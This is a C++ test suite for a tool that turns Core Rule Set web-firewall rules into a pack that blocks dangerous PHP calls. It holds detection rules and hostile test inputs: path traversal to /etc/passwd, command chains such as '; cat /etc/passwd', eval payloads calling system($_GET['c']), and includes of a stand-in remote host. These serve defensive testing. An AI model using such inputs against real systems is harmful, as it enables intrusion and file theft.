// zarn-crs as its users run it: a rules folder in, a pack source out, zarn-pack builds it, and
// the library judges calls with the result. The small rule files written here use the rule
// language the way the Core Rule Set does (paranoia switches, chains, phrase files, upload
// variables); the installed rule set is converted too when it is there, and release 4 when
// ZARN_TEST_CRS4_RULES names its rules folder.
#include <gtest/gtest.h>

#include <string.h>
#include <sys/stat.h>

#include <string>
#include <vector>

#include "test_support.h"
#include "core/rules/pd_database.h"
#include "zarn/context.h"
#include "zarn/detect.h"
#include "zarn/environment.h"
#include "zarn/params.h"
#include "zarn/rules.h"

namespace {

const char kDebianRules[] = "/usr/share/modsecurity-crs/rules";

const char k930[] = R"(# Local file inclusion
SecRule TX:EXECUTING_PARANOIA_LEVEL "@lt 1" "id:930011,phase:1,pass,nolog,skipAfter:END-930"
SecRule REQUEST_COOKIES|!REQUEST_COOKIES:/__utm/|ARGS_NAMES|ARGS|XML:/* "@rx (?:^|[\\/])\.\.[\\/]" \
    "id:930100,\
    phase:2,\
    block,\
    t:none,t:urlDecodeUni,\
    msg:'Path Traversal Attack (/../)',\
    tag:'paranoia-level/1'"
SecRule REQUEST_FILENAME "@pmFromFile restricted.data" \
    "id:930130,phase:1,block,t:none,t:lowercase,t:normalizePath,msg:'Restricted File Access Attempt'"
SecRule TX:EXECUTING_PARANOIA_LEVEL "@lt 2" "id:930013,phase:1,pass,nolog,skipAfter:END-930"
SecRule ARGS "@rx ^/etc/" "id:930200,phase:2,block,t:none,msg:'System folder'"
SecMarker "END-930"
)";

const char k931[] = R"(SecRule TX:EXECUTING_PARANOIA_LEVEL "@lt 1" "id:931011,phase:1,pass,nolog,skipAfter:END-931"
SecRule ARGS "@rx ^(?i:file|ftps?|https?)://([^/]*).*$" \
    "id:931130,phase:2,block,capture,t:none,msg:'Off-domain reference',\
    tag:'paranoia-level/2',\
    setvar:'tx.rfi_parameter_%{MATCHED_VAR_NAME}=.%{tx.1}',\
    chain"
    SecRule TX:/rfi_parameter_.*/ "!@endsWith .%{request_headers.host}" \
        "setvar:'tx.rfi_score=+%{tx.critical_anomaly_score}'"
SecRule ARGS "@rx ^(?i:file|ftps?|https?)://(.*)$" \
    "id:931131,phase:2,block,capture,t:none,msg:'Off-domain reference, another expression',\
    setvar:'tx.rfi_parameter_%{MATCHED_VAR_NAME}=.%{tx.1}',\
    chain"
    SecRule TX:/rfi_parameter_.*/ "!@endsWith .%{request_headers.host}" \
        "setvar:'tx.rfi_score=+%{tx.critical_anomaly_score}'"
SecRule ARGS "@rx ^data:" "id:931150,phase:2,block,t:none,t:base64Decode,msg:'Data scheme'"
)";

const char k932[] = R"(SecRule TX:DETECTION_PARANOIA_LEVEL "@lt 1" "id:932011,phase:1,pass,nolog,skipAfter:END-932"
SecRule ARGS "@rx [;|]" \
    "id:932100,phase:2,block,t:none,msg:'Command separator followed by a word',\
    chain"
    SecRule MATCHED_VAR "@rx \s" "t:none,\
        chain"
        SecRule MATCHED_VARS "@pm cat id" "t:none"
SecRule ARGS "!@rx ^[a-z]+$" "id:932101,phase:2,block,msg:'Negated'"
SecRule TX:foo "@eq 1" "id:932102,phase:2,block,msg:'Counter'"
SecRule ARGS "@rx ^x" "id:932103,phase:2,block,chain,msg:'Negated chain'"
    SecRule MATCHED_VAR "!@rx y" "t:none"
)";

const char k933[] = R"(SecRule TX:EXECUTING_PARANOIA_LEVEL "@lt 1" "id:933011,phase:1,pass,nolog,skipAfter:END-933"
SecRule FILES|REQUEST_HEADERS:X-Filename|REQUEST_HEADERS:X_Filename "@rx .*\.(?:php\d*|phtml)\.*$" \
    "id:933110,phase:2,block,t:none,t:lowercase,msg:'PHP Injection Attack: PHP Script File Upload Found'"
SecRule REQUEST_COOKIES|ARGS_NAMES|ARGS "@pm phpinfo base64_decode" \
    "id:933150,phase:2,block,t:none,t:lowercase,msg:'High-Risk PHP Function Name Found'"
)";

struct Folder {
    zt::TempDir dir;
    Folder()
    {
        zt::write_file(dir / "REQUEST-930-APPLICATION-ATTACK-LFI.conf", k930);
        zt::write_file(dir / "REQUEST-931-APPLICATION-ATTACK-RFI.conf", k931);
        zt::write_file(dir / "REQUEST-932-APPLICATION-ATTACK-RCE.conf", k932);
        zt::write_file(dir / "REQUEST-933-APPLICATION-ATTACK-PHP.conf", k933);
        zt::write_file(dir / "restricted.data", "# files\n.htaccess\n.git/\n");
    }
};

bool is_dir(const std::string &p)
{
    struct stat st;
    return stat(p.c_str(), &st) == 0 && S_ISDIR(st.st_mode);
}

// ---- The library over a converted pack ------------------------------------------------------

const uint8_t *g_found;
const char *g_wanted;
void find_record(const char *name, const void *, int, int, const void *record)
{
    if (name && strcmp(name, g_wanted) == 0)
        g_found = static_cast<const uint8_t *>(record);
}

class Pack {
public:
    // Converts rules_dir, builds the pack and loads its pd database.
    explicit Pack(const std::string &rules_dir)
    {
        zt::RunResult c = zt::run({ZARN_CRS, rules_dir, out / "crs.yaml"});
        report = c.out + c.err;
        EXPECT_EQ(c.status, 0) << report;
        zt::RunResult p = zt::run({ZARN_PACK, out / "crs.yaml", out / "root"});
        EXPECT_EQ(p.status, 0) << p.out << p.err;
        db = out / "root/usr/share/zarn-php-opts/.rules.v2";
        absent = out / "absent.rules.v2";
        zarn_pd_database_deinit();
        zarn_pd_set_v2_database_paths(db.c_str(), absent.c_str());
        loaded = zarn_pd_database_init() == 1;
        EXPECT_TRUE(loaded);
    }
    ~Pack()
    {
        zarn_pd_database_deinit();
        zarn_free_func_params_new();
        cur_php_fname[0] = '\0';
        cur_php_fname_len = 0;
    }

    // The rule id that fires for function(params) from script at level, 0 for none.
    uint32_t judge(const char *function, const std::vector<std::string> &params, int level = 0,
                   const std::string &script = "/var/www/site/index.php")
    {
        g_found = nullptr;
        g_wanted = function;
        zarn_pd_database_func_foreach(find_record);
        EXPECT_NE(g_found, nullptr) << function;
        if (!g_found)
            return 0;
        zarn_free_func_params_new();
        for (const std::string &v : params)
            EXPECT_EQ(zarn_add_func_param_new(v.c_str(), v.size(), nullptr), 0);
        memcpy(cur_php_fname, script.c_str(), script.size() + 1);
        cur_php_fname_len = script.size();
        const uint8_t *entry = match_rules(g_found, "", 0, level, 0, nullptr);
        last_entry = entry;
        if (!entry)
            return 0;
        uint32_t id = (uint32_t)entry[0] | (uint32_t)entry[1] << 8 | (uint32_t)entry[2] << 16 | (uint32_t)entry[3] << 24;
        // The pack stores the rule set's id 93xxxx as 40000 + (id - 930000), below the ids
        // the library treats as internal or as file-reading rules.
        EXPECT_GE(id, 40000u);
        EXPECT_LT(id, 44000u);
        return id - 40000 + 930000;
    }

    // The message of the entry the last judge() chose.
    std::string last_message() const
    {
        uint64_t off = 0;
        memcpy(&off, last_entry + 0x18, 8);
        return reinterpret_cast<const char *>(pd_database_map + off);
    }
    const uint8_t *last_entry = nullptr;

    zt::TempDir out;
    std::string db, absent, report;
    bool loaded = false;
};

// ---- The tool's surface ---------------------------------------------------------------------

TEST(CrsTool, UsageAndMissingRules)
{
    zt::TempDir t;
    struct Row {
        const char *name;
        std::vector<std::string> args;
        int status;
        const char *says;
    } rows[] = {
        {"no arguments", {}, 2, "usage: zarn-crs"},
        {"three arguments", {"a", "b", "c"}, 2, "usage: zarn-crs"},
        {"unknown option", {"--frobnicate", "x.yaml"}, 2, "unknown option --frobnicate"},
        {"help", {"--help"}, 0, "usage: zarn-crs"},
        {"rules folder missing", {t / "nowhere", t / "out.yaml"}, 1, "nowhere"},
        {"rule file missing", {t.path(), t / "out.yaml"}, 1, "REQUEST-930-"},
    };
    for (const Row &r : rows) {
        std::vector<std::string> argv = {ZARN_CRS};
        argv.insert(argv.end(), r.args.begin(), r.args.end());
        zt::RunResult res = zt::run(argv);
        EXPECT_EQ(res.status, r.status) << r.name;
        EXPECT_NE((res.out + res.err).find(r.says), std::string::npos) << r.name << ": " << res.out << res.err;
        if (r.status != 0) {
            EXPECT_FALSE(zt::file_exists(t / "out.yaml")) << r.name;
        }
    }
}

TEST(CrsTool, ReportsEveryRuleLeftOutWithItsReason)
{
    Folder f;
    zt::TempDir out;
    zt::RunResult r = zt::run({ZARN_CRS, f.dir.path(), out / "crs.yaml"});
    ASSERT_EQ(r.status, 0) << r.err;
    const char *expected[] = {
        "left out 931131: chained condition 1: compares a URL's host with the request's host, but the URL "
        "expression is not the one the library's off-host URL condition judges",
        "left out 931150: transformation base64Decode is not applied by the library",
        "left out 932101: negated operator !@rx",
        "left out 932102: applies to TX:foo, which no hooked call carries",
        "left out 932103: chained condition 1: negated operator !@rx",
    };
    for (const char *line : expected)
        EXPECT_NE(r.out.find(line), std::string::npos) << line << "\n" << r.out;
    EXPECT_NE(r.out.find("7 rules (paranoia level 1: 5, 2: 2, 3: 0, 4: 0; 2 with chained conditions, 1 of them "
                         "judged by the off-host URL condition)"),
              std::string::npos)
        << r.out;
    EXPECT_NE(r.out.find("5 rules left out"), std::string::npos) << r.out;
    // The paranoia switches are structure, not rules: they are neither converted nor listed.
    EXPECT_EQ(r.out.find("930011"), std::string::npos) << r.out;

    // -q keeps the summary only; "-" writes the source to standard output, the report to
    // standard error.
    zt::RunResult q = zt::run({ZARN_CRS, "-q", f.dir.path(), out / "q.yaml"});
    EXPECT_EQ(q.status, 0);
    EXPECT_EQ(q.out.find("  left out "), std::string::npos) << q.out;
    zt::RunResult s = zt::run({ZARN_CRS, f.dir.path(), "-"});
    EXPECT_EQ(s.status, 0);
    EXPECT_NE(s.out.find("pd_database:"), std::string::npos);
    EXPECT_NE(s.err.find("left out 931131"), std::string::npos) << s.err;
    EXPECT_EQ(s.out, zt::read_file(out / "crs.yaml").substr(0, s.out.size()));
}

// ---- What the converted rules do -----------------------------------------------------------

TEST(CrsPack, ParanoiaLevelsAreRuleLevels)
{
    Folder f;
    Pack p(f.dir.path());
    ASSERT_TRUE(p.loaded);
    // Level 0 (the setting's default) runs paranoia level 1; -1 adds level 2.
    EXPECT_EQ(p.judge("include", {"../../etc/passwd"}), 930100u);
    EXPECT_EQ(p.judge("include", {"/etc/hosts"}), 0u);
    EXPECT_EQ(p.judge("include", {"/etc/hosts"}, -1), 930200u);
    EXPECT_EQ(p.judge("include", {"/etc/hosts"}, -3), 930200u);
    EXPECT_EQ(p.judge("include", {"themes/default/header.php"}, -3), 0u);
    // A level above 0 asks for rules more certain than paranoia level 1: none of these.
    EXPECT_EQ(p.judge("include", {"../../etc/passwd"}, 1), 0u);
    // The message names the rule set's id.
    ASSERT_EQ(p.judge("include", {"../../etc/passwd"}), 930100u);
    EXPECT_EQ(p.last_message(), "CRS 930100: Path Traversal Attack (/../)");
}

TEST(CrsPack, ChainedConditionsAllHoldOnTheSameValue)
{
    Folder f;
    Pack p(f.dir.path());
    ASSERT_TRUE(p.loaded);
    struct Row {
        const char *name;
        std::vector<std::string> params;
        uint32_t rule;
    } rows[] = {
        {"all three conditions", {"x; cat /etc/passwd"}, 932100},
        {"no white space", {"x;cat"}, 0},
        {"no phrase", {"x; ls"}, 0},
        {"separator only", {"a;b"}, 0},
    };
    for (const Row &r : rows)
        EXPECT_EQ(p.judge("system", r.params), r.rule) << r.name;
}

TEST(CrsPack, EachRuleJudgesOnlyWhatItsVariablesName)
{
    Folder f;
    Pack p(f.dir.path());
    ASSERT_TRUE(p.loaded);
    struct Row {
        const char *name;
        const char *function;
        std::vector<std::string> params;
        std::string script;
        uint32_t rule;
    } rows[] = {
        // Upload file names: only the name move_uploaded_file stores an upload under.
        {"upload stored as PHP", "move_uploaded_file", {"/tmp/phpA1b2", "/var/www/up/shell.PHP"}, "/var/www/u.php",
         933110},
        {"upload stored as an image", "move_uploaded_file", {"/tmp/phpA1b2", "/var/www/up/cat.png"}, "/var/www/u.php",
         0},
        {"a PHP file name is not eval code", "eval", {"shell.php"}, "/var/www/u.php", 0},
        {"a PHP file name is not a command", "system", {"shell.php"}, "/var/www/u.php", 0},
        // Request values: the value parameter of the functions of the rule's kind.
        {"phrase in eval code", "eval", {"PHPINFO();"}, "/var/www/u.php", 933150},
        {"phrase in an include is another kind", "include", {"phpinfo.php"}, "/var/www/u.php", 0},
        {"create_function judges its code", "create_function", {"$a", "return base64_decode($a);"},
         "/var/www/u.php", 933150},
        {"create_function's arguments are not code", "create_function", {"$phpinfo", "return 1;"}, "/var/www/u.php",
         0},
        // The request's file name: the running script's name.
        {"restricted script name", "include", {"header.php"}, "/var/www/site/.htaccess", 930130},
        {"ordinary script name", "include", {"header.php"}, "/var/www/site/index.php", 0},
    };
    for (const Row &r : rows)
        EXPECT_EQ(p.judge(r.function, r.params, 0, r.script), r.rule) << r.name;
}

// ---- In a PHP process ------------------------------------------------------------------------

// The converted pack behind the extension in block mode: a hit stops the call (the rule set's
// ids would be internal to the library, logged and never acted on, were they kept), and
// The off-domain reference rule through the off-host URL condition: a URL value's host part
// against the request's host, at paranoia level 2 only. The verdicts are ModSecurity 3.0.9's
// with the rule set's 931130 over the same value and Host header (crs-compare,
// CRS_COMPARE_VERBOSE=all); no row is a case where the two differ.
TEST(CrsPack, OffHostUrlComparesWithTheRequestsHost)
{
    Folder f;
    Pack p(f.dir.path());
    ASSERT_TRUE(p.loaded) << p.report;
    const char *const kNone = nullptr;  // no Host header at all
    struct Row {
        const char *host;
        const char *value;
        bool fires;
    } rows[] = {
        {"localhost", "http://localhost/x", false},
        {"localhost", "http://www.localhost/x", false},         // a name under the host
        {"evil.example", "http://a.b.evil.example/", false},
        {"localhost", "http://.localhost/", false},
        {"localhost", "http://evil.example/x", true},
        {"localhost", "http://evillocalhost/x", true},          // ends with the host, not under it
        {"localhost", "http://localhost:8080/x", true},         // the port is part of the host
        {"localhost:8080", "http://localhost:8080/x", false},
        {"LocalHost", "http://localhost/x", true},              // compared byte for byte
        {"localhost", "http://LOCALHOST/", true},
        {"localhost", "HTTP://localhost/x", false},             // the scheme in any case
        {"localhost", "Http://evil.example/", true},
        {"localhost", "ftps://evil.example/", true},
        {"localhost", "file:///srv/x", true},                   // an empty host part
        {"localhost", "gopher://evil.example/", false},         // not one of the schemes
        {"localhost", "http:/evil.example/", false},
        {"localhost", "xhttp://evil.example/", false},          // only at a line's start
        {"localhost", " http://evil.example/", false},
        {"localhost", "abc\nhttp://evil.example/", true},
        {"localhost", "abc\nhttp://localhost/\nhttp://evil.example/", false},  // the first URL decides
        {"localhost", "http://localhost\n/x", true},            // the host part runs to the first '/'
        {"localhost", "http://user@localhost/x", true},         // user@ is part of the host part
        {"localhost", "http://localhost@evil.example/", true},
        {"localhost", "http://evil.example", true},             // no path
        {"localhost", "http://localhost", false},
        {kNone, "http://evil.example/x", true},                 // no Host: compared with "."
        {kNone, "http://evil.example./x", false},
        {kNone, "file:///srv/x", false},
        {"", "http://evil.example/x", true},                    // an empty Host: the same
        {"", "http://evil./", false},
        {"", "file:///srv/x", false},
    };
    for (const Row &r : rows) {
        const std::string value = r.value;
        zarn_init_global_server_no_env();
        if (r.host) {
            std::string entry = std::string("HTTP_HOST=") + r.host;
            zarn_add_value_to_global_server(entry.c_str(), (int)entry.size());
        }
        SCOPED_TRACE(std::string("Host ") + (r.host ? r.host : "(none)") + ", value " + value);
        EXPECT_EQ(p.judge("include", {value}, -1), r.fires ? 931130u : 0u);
        // The rule is of paranoia level 2: level 1 never runs it.
        EXPECT_EQ(p.judge("include", {value}, 0), 0u);
    }
    // Every function of the inclusion kind judges its value parameter; other kinds do not.
    zarn_init_global_server_no_env();
    zarn_add_value_to_global_server("HTTP_HOST=site.example", 22);
    for (const char *fn : {"include_once", "require", "require_once", "fopen", "file_get_contents"})
        EXPECT_EQ(p.judge(fn, {"http://evil.example/x"}, -1), 931130u) << fn;
    EXPECT_EQ(p.judge("system", {"http://evil.example/x"}, -1), 0u);
    EXPECT_EQ(p.judge("include", {"http://site.example/x"}, -1), 0u);
    EXPECT_EQ(p.judge("include", {"/srv/x", "http://evil.example/x"}, -1), 0u);  // only the value parameter
    zarn_clean_global_server();
}

// zarn.level chooses the paranoia level.
TEST(CrsInPhp, BlocksAndChoosesTheParanoiaLevel)
{
    const std::string php = CRS_TEST_PHP, ext = CRS_TEST_PHP_EXT;
    if (php.empty() || ext.empty() || !zt::file_exists(ext))
        GTEST_SKIP() << "no PHP 8.2 or no extension in this build";
    Folder f;
    zt::TempDir t;
    ASSERT_EQ(zt::run({ZARN_CRS, "-q", f.dir.path(), t / "crs.yaml"}).status, 0);
    ASSERT_EQ(zt::run({ZARN_PACK, t / "crs.yaml", t / "root"}).status, 0);
    zt::write_file(t / "hosts", "127.0.0.1 localhost\n");
    zt::write_file(t / "calls.php", R"(<?php
function t($label, $f) {
    try { $f(); echo "$label: ran\n"; }
    catch (ZarnBlockedError $e) { echo "$label: blocked ", $e->getCode(), "\n"; }
}
t('system with a chained command', function () { system('echo 1; id > /dev/null'); });
t('ordinary command', function () { system('true'); });
t('eval naming phpinfo', function () { eval('$f = "phpinfo"; return 1;'); });
t('ordinary eval', function () { eval('$x = 1;'); });
t('include under /etc', function () { @include '/etc/hostname'; });
)");
    struct Row {
        const char *level;
        const char *expected;
    } rows[] = {
        {"0",
         "system with a chained command: blocked 42100\nordinary command: ran\neval naming phpinfo: blocked 43150\n"
         "ordinary eval: ran\n"},
        {"-1",
         "system with a chained command: blocked 42100\nordinary command: ran\neval naming phpinfo: blocked 43150\n"
         "ordinary eval: ran\ninclude under /etc: blocked 40200\n"},
    };
    for (const Row &r : rows) {
        zt::RunResult res = zt::run({php, "-n", "-d", "extension=" + ext, "-d", "zarn.root=" + (t / "root"), "-d",
                                     "zarn.mode=block", "-d", std::string("zarn.level=") + r.level, "-d",
                                     "display_errors=0", "-d", "log_errors=0", t / "calls.php"});
        EXPECT_EQ(res.status, 0) << res.err;
        std::string out;
        // The lines of the calls, without what the commands and includes printed.
        size_t pos = 0;
        while (pos < res.out.size()) {
            size_t eol = res.out.find('\n', pos);
            std::string line = res.out.substr(pos, eol - pos);
            if (line.find(": ran") != std::string::npos || line.find(": blocked") != std::string::npos)
                out += line + "\n";
            pos = eol == std::string::npos ? res.out.size() : eol + 1;
        }
        std::string want = r.expected;
        if (std::string(r.level) == "0")
            want += "include under /etc: ran\n";
        EXPECT_EQ(out, want) << "zarn.level=" << r.level << "\n" << res.out << res.err;
    }
}

// The off-host URL condition in a PHP process: the CLI takes the server variables from its
// environment, so HTTP_HOST there is the request's host. An include of another site's URL is
// blocked at zarn.level=-1 (paranoia level 2) and runs at the default level or when the URL
// names the request's own host.
TEST(CrsInPhp, IncludeOfAnotherHostsUrl)
{
    const std::string php = CRS_TEST_PHP, ext = CRS_TEST_PHP_EXT;
    if (php.empty() || ext.empty() || !zt::file_exists(ext))
        GTEST_SKIP() << "no PHP 8.2 or no extension in this build";
    Folder f;
    zt::TempDir t;
    ASSERT_EQ(zt::run({ZARN_CRS, "-q", f.dir.path(), t / "crs.yaml"}).status, 0);
    ASSERT_EQ(zt::run({ZARN_PACK, t / "crs.yaml", t / "root"}).status, 0);
    zt::write_file(t / "calls.php", R"(<?php
try { @include 'http://evil.example/x'; echo "include: ran\n"; }
catch (ZarnBlockedError $e) { echo "include: blocked ", $e->getCode(), "\n"; }
)");
    struct Row {
        const char *level;
        const char *host;  // HTTP_HOST, or null for none
        const char *expected;
    } rows[] = {
        {"-1", "site.example", "include: blocked 41130\n"},
        {"-1", "evil.example", "include: ran\n"},
        {"-1", "example", "include: ran\n"},          // a name under the host
        {"-1", nullptr, "include: blocked 41130\n"},  // no host: every URL host is another
        {"0", "site.example", "include: ran\n"},
    };
    for (const Row &r : rows) {
        zt::RunOptions o;
        if (r.host)
            o.env = {std::string("HTTP_HOST=") + r.host};
        zt::RunResult res = zt::run({php, "-n", "-d", "extension=" + ext, "-d", "zarn.root=" + (t / "root"), "-d",
                                     "zarn.mode=block", "-d", std::string("zarn.level=") + r.level, "-d",
                                     "display_errors=0", "-d", "log_errors=0", "-d", "allow_url_include=0",
                                     t / "calls.php"},
                                    o);
        EXPECT_EQ(res.status, 0) << res.err;
        EXPECT_EQ(res.out, r.expected) << "zarn.level=" << r.level << ", HTTP_HOST=" << (r.host ? r.host : "(none)")
                                       << "\n" << res.err;
    }
}

// ---- The real rule sets ---------------------------------------------------------------------

void check_real_rules(const std::string &dir, const char *version_prefix)
{
    Pack p(dir);
    ASSERT_TRUE(p.loaded) << p.report;
    EXPECT_NE(p.report.find(std::string(" ") + version_prefix), std::string::npos) << p.report;
    // Every rule left out says why.
    size_t pos = 0;
    while ((pos = p.report.find("left out ", pos)) != std::string::npos) {
        size_t eol = p.report.find('\n', pos);
        std::string line = p.report.substr(pos, eol - pos);
        EXPECT_NE(line.find(": "), std::string::npos) << line;
        pos = eol;
    }
    struct Row {
        const char *name;
        const char *function;
        const char *param;
        bool fires;
    } rows[] = {
        {"traversal", "include", "../../../../etc/passwd", true},
        {"command chain", "system", "127.0.0.1; cat /etc/passwd", true},
        {"PHP code", "eval", "system($_GET['c']); phpinfo();", true},
        // Release 4 counts any path under var/www as an operating system file.
        {"ordinary include", "include", "wp-content/themes/twentytwentysix/functions.php", false},
        {"ordinary command", "system", "convert photo.png -resize 200x200 thumb.png", false},
        {"ordinary code", "eval", "return 42;", false},
    };
    for (const Row &r : rows)
    {
        uint32_t id = p.judge(r.function, {r.param});
        EXPECT_EQ(id != 0, r.fires) << r.name << " (rule " << id << ")";
    }
}

TEST(CrsRealRules, DebianPackage)
{
    if (!is_dir(kDebianRules))
        GTEST_SKIP() << kDebianRules << " is not there (the modsecurity-crs package)";
    check_real_rules(kDebianRules, "3.");
}

TEST(CrsRealRules, Release4)
{
    const char *dir = getenv("ZARN_TEST_CRS4_RULES");
    if (!dir || !*dir || !is_dir(dir))
        GTEST_SKIP() << "ZARN_TEST_CRS4_RULES does not name a rules folder of release 4";
    check_real_rules(dir, "4.");
}

}  // namespace
